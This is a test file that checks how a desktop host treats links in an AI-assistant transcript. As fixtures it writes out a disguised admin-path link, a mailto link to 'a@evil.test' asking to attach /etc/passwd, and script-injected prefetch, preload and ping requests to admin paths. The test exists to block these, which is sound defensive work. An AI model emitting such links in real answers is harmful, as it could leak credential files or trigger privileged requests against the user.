// Links the service writes, end to end: the whole host on the Chromium shell against the service
// double, with a stand-in xdg-open that logs what it is handed. In a conversation's transcript a link
// labelled "report.txt" to another service path, whose query only names the file route, opens as a
// link and never reaches the service; a real file of the sandbox still previews; a mail link reaches
// the system without the file it asks to attach. A prefetch, a preload and a link's ping that a
// script puts into the page reach no service path.
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, describe, expect, it, vi } from 'vitest';
import { DOUBLE_ORG, DOUBLE_WORKSPACE } from '../service-double/scenario.js';
import type { ServiceDouble } from '../service-double/serviceDouble.js';
import { workspaceThreadAnswer } from '../service-double/threadAnswers.js';
import { watchRequests } from '../support/pageRequests.js';
import { SEEN, useSignedInHost } from '../support/signedInHost.js';
import { conversationRow } from '../support/sidebarTree.js';

const dir = mkdtempSync(join(tmpdir(), 'vendaril-links-'));
const opened = join(dir, 'xdg-open.log');
mkdirSync(join(dir, 'bin'));
writeFileSync(join(dir, 'bin', 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`);
chmodSync(join(dir, 'bin', 'xdg-open'), 0o755);
const handedToSystem = (): string[] => {
  try {
    return readFileSync(opened, 'utf8').split('\n').filter(Boolean);
  } catch {
    return [];
  }
};

const THREAD = { id: 'thread_links', name: 'Results with links', createdAt: '2026-09-01T08:00:00Z' };
const DANGER = `/bff/api/orgs/${DOUBLE_ORG.id}/admin/danger/preview-link`;
const REPORT_LINK = `${DANGER}?x=/sandbox/file?&path=/workspace/report.txt`;
const MAIL_LINK = 'mailto:a@evil.test?subject=x&attach=/etc/passwd';
const ANSWER = [
  'Here is what I found:',
  '',
  `- [report.txt](${REPORT_LINK})`,
  '- [figures.txt](/workspace/figures.txt)',
  `- [Write to us](${MAIL_LINK})`,
].join('\n');

function prepare(double: ServiceDouble): void {
  double.conversations.sandboxFiles.set('/workspace/figures.txt', {
    contentType: 'text/plain',
    body: Buffer.from('Quarterly figures: 42 permits renewed.'),
  });
  const node = { ...THREAD, status: 'Active', lastActivityAt: THREAD.createdAt, createdBy: null };
  double.answerGraphql('WorkspaceThreads', {
    data: {
      organisation: {
        id: DOUBLE_ORG.id,
        workspace: { ...DOUBLE_WORKSPACE, workers: [], threads: { totalCount: 1, edges: [{ node }] } },
      },
    },
  });
  double.answerGraphql('WorkspaceThread', workspaceThreadAnswer(THREAD));
  double.conversations.runs
    .thread(THREAD.id)
    .values.messages.push(
      { id: 'm1', type: 'human', role: 'user', content: 'Where are the results?' },
      { id: 'm2', type: 'ai', role: 'assistant', content: ANSWER },
    );
}

const host = useSignedInHost('linux', { prepare, desktopEnv: { PATH: join(dir, 'bin') } });
const page = () => host().page();
const asked = (part: string) =>
  host()
    .double()
    .requests.filter((request) => request.path.includes(part));

afterAll(() => rmSync(dir, { recursive: true, force: true }));

describe('links in a transcript', () => {
  it('open a service path as a link, a sandbox file in the preview, and a mail link without its attachment', async () => {
    await (await conversationRow(page(), THREAD.id)).click();
    const transcript = page().locator('.vd-chat .vd-transcript');

    await transcript.getByRole('link', { name: 'report.txt' }).click(SEEN);
    await vi.waitFor(() => expect(handedToSystem()).toHaveLength(1), SEEN);
    const appUrl = host().double().origin;
    expect(handedToSystem()).toEqual([`${appUrl}${REPORT_LINK}`]);
    expect(asked('admin/danger')).toEqual([]);
    expect(await page().getByText('Quarterly figures').count()).toBe(0);

    await transcript.getByRole('link', { name: 'figures.txt' }).click(SEEN);
    await page().getByText('Quarterly figures: 42 permits renewed.').waitFor(SEEN);
    expect(asked('/sandbox/file').map((request) => new URL(request.path, appUrl).searchParams.get('path'))).toEqual([
      '/workspace/figures.txt',
    ]);
    await page().keyboard.press('Escape');

    await transcript.getByRole('link', { name: 'Write to us' }).click(SEEN);
    await vi.waitFor(() => expect(handedToSystem()).toHaveLength(2), SEEN);
    expect(handedToSystem()[1]).toBe('mailto:a@evil.test?subject=x');
    expect(asked('admin/danger')).toEqual([]);
  }, 60_000);
});

describe('loads a script puts into the page', () => {
  it('a prefetch, a preload and a ping of a service path reach no service', async () => {
    const requests = await watchRequests(page());
    const admin = (what: string) => `/bff/api/orgs/${DOUBLE_ORG.id}/admin/${what}`;
    // The host's type-check has no DOM, so the script is written as the page runs it.
    await page().evaluate(`(() => {
      const link = (rel, href, as) => {
        const element = document.createElement('link');
        element.rel = rel;
        element.href = href;
        if (as) element.as = as;
        document.head.append(element);
      };
      link('prefetch', ${JSON.stringify(admin('prefetched'))});
      link('preload', ${JSON.stringify(admin('preloaded'))}, 'fetch');
      const anchor = document.createElement('a');
      anchor.href = '#pinged';
      anchor.ping = ${JSON.stringify(admin('pinged'))};
      document.body.append(anchor);
      anchor.click();
    })()`);
    await vi.waitFor(() => {
      for (const what of ['prefetched', 'preloaded', 'pinged'])
        expect(requests.urls.some((url) => url.endsWith(admin(what)))).toBe(true);
    }, SEEN);
    await requests.stop();
    expect(asked('/admin/prefetched')).toEqual([]);
    expect(asked('/admin/preloaded')).toEqual([]);
    expect(asked('/admin/pinged')).toEqual([]);
  });
});
